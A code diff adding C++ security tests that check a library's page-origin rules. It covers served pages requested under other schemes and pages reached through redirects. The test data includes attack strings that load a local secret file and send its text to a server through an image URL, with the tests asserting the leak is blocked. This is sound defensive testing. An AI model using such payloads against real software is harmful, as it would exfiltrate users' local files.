@@ -55,7 +55,9 @@ class framed_pages {
 public:
     /// `attacker_inside`: the page in the frame attacks its owner; otherwise the owner attacks what its frame shows.
     /// In `attack`, t is the editor attacked and "LEAK" stands for an address of the server.
-    framed_pages(const library& module, bool attacker_inside, bool attacker_served, std::string attack)
+    /// The served page is asked for with `scheme` in place of "http", which names the server all the same.
+    framed_pages(const library& module, bool attacker_inside, bool attacker_served, std::string attack,
+                 std::string_view scheme = "http")
         : attacker_inside_(attacker_inside) {
         http_server& server = server_;
         for (std::size_t at; (at = attack.find("LEAK")) != std::string::npos;)
@@ -76,7 +78,9 @@ public:
         std::map<std::string, std::string> pages;
         std::string outer_url;
         if (attacker_inside) {
-            const std::string inner_url = attacker_served ? server.url("/inner.htm") : local_url("inner.htm");
+            std::string inner_url = attacker_served ? server.url("/inner.htm") : local_url("inner.htm");
+            if (attacker_served)
+                inner_url.replace(0, 4, scheme);
             const std::string inner = "<html><head><style>" + go +
                                       "t = self.parent().parent().parent().parent().parent().child(1), " + attack +
                                       "; }</style></head><body style='margin:0'><button id=go>go</button>" + ready +
@@ -176,6 +180,57 @@ TEST(page_origin, keeps_a_served_page_from_the_files_clipboard_and_editors_of_a_
             }
         }
     }
+}
+
+/// A URL of another scheme that names a host and a port is asked of that server as well; the page that comes back is
+/// served all the same, and reaches no more than one asked for with "http".
+TEST(page_origin, takes_a_page_from_a_server_as_served_whatever_scheme_named_it) {
+    const library module;
+    for (const std::string_view scheme : {"ftp", "svn", "pelorid"}) {
+        const scratch_folder files;
+        const std::filesystem::path secret = files.path() / "secret.htm";
+        std::ofstream(secret) << "<p>FILESECRET</p>";
+        framed_pages reading(module, true, true,
+                             "t.loadFile(\"" + forward_slashes(secret) +
+                                 "\"), $1(#leak).src = \"LEAK\" + "
+                                 "t.savePlainText()",
+                             scheme);
+        const std::string report = reading.attack_and_report();
+        EXPECT_FALSE(reading.received("FILESECRET")) << scheme << " " << report;
+        EXPECT_NE(report.find("mine"), std::string::npos) << scheme << " " << report;
+    }
+}
+
+/// A page that a server redirects to has the origin of the server that sent it, not that of the one first asked: a
+/// page of the first server in the frame's owner does not see it.
+TEST(page_origin, gives_a_redirected_page_the_origin_of_the_server_that_sent_it) {
+    const library module;
+    http_server first, second;
+    second.serve("/page.htm", "text/html", "<html><body><p>other</p></body></html>");
+    first.serve_raw("/away.htm",
+                    "HTTP/1.1 302 Found\r\nLocation: " + second.url("/page.htm") +
+                        "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n",
+                    http_server::ending::close);
+    const std::string outer =
+        "<html><head><style>#go { position: absolute; left: 0; top: 0; width: 300px; height: 50px; click!: "
+        "$1(#leak).src = \"" +
+        first.url("/leak?") +
+        "\" + ($1(#f).child(1) ? \"seen\" # \"unseen\"); } frame { position: absolute; left: 0; top: 100px; "
+        "width: 300px; height: 100px; }</style></head><body style='margin:0'><button id=go>go</button><frame id=f "
+        "src='" +
+        first.url("/away.htm") + "'></frame><img id=leak src='" + first.url("/ready.png") + "'></body></html>";
+    host_window window(module,
+                       Ref(new listed_client(first.url("/outer.htm"), {{first.url("/outer.htm"), outer}})).Get());
+    const auto received = [&](std::string_view text) {
+        return std::ranges::any_of(first.requests(),
+                                   [&](const std::string& request) { return request.find(text) != request.npos; });
+    };
+    EXPECT_TRUE(pump_until([&] { return !second.requests().empty() && received("/ready.png"); }));
+    window->UpdateWindow();
+    pump_for(300);
+    window.click(20, 20);
+    EXPECT_TRUE(pump_until([&] { return received("/leak?"); }));
+    EXPECT_TRUE(received("/leak?unseen"));
 }
 
 } // namespace
